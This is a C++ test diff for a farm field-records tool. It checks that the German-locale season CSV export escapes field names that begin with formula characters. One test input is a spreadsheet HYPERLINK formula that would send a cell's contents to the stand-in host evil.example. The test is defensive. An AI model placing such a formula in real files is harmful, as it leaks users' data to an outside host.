@@ -153,5 +153,46 @@ TEST(FieldView, SeasonFileIsWindows1252WithQuotedNames)
     EXPECT_EQ(std::count(none.begin(), none.end(), '\n'), 1) << "the heading alone";
 }
 
+// The row a field of this name and one sample give in the season's file.
+std::string seasonRowOf(const std::string& name, const KeyFigures& figures)
+{
+    std::uint64_t next = 1;
+    Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
+    const std::string id = r.addField({.name = name});
+    r.saveSample(
+        {.fieldId = id, .date = {2026, 9, 3}, .panel = Panel::Frischmasse, .snapshot = "x", .figures = figures});
+    const std::string csv = seasonCsv(r, {id}, german);
+    return csv.substr(csv.find("\r\n") + 2);
+}
+
+TEST(FieldView, SeasonFileKeepsNamesFromRunningAsFormulas)
+{
+    const KeyFigures yield{.freshYield = 597.3, .plants = 14};
+    const std::string rest = ";03.09.2026;Frischmasse;;597,3;;;;14\r\n";
+    const struct {
+        std::string name, cell;
+    } cases[] = {
+        {"=1+1", "'=1+1"},
+        {"=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")",
+         "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"klick\"\")\""},
+        {"+1", "'+1"},
+        {"-1", "'-1"},
+        {"@SUM(1)", "'@SUM(1)"},
+        {"\tTab", "'\tTab"},
+        {"\rNord", "\"'\rNord\""},
+        // Only the first character counts, and only these.
+        {"Nord-Ost", "Nord-Ost"},
+        {"Feld =1+1", "Feld =1+1"},
+        {"'=1+1", "'=1+1"},
+        {"\nNord", "\"\nNord\""},
+    };
+    for (const auto& c : cases)
+        EXPECT_EQ(seasonRowOf(c.name, yield), c.cell + rest) << c.name;
+
+    // The program's own numbers are numbers, a negative one too.
+    EXPECT_EQ(seasonRowOf("Nord", {.freshYield = -12.0, .dryMatter = 28.0}),
+              "Nord;03.09.2026;Frischmasse;28,0;-12,0;;;;\r\n");
+}
+
 }  // namespace
 }  // namespace talvenor
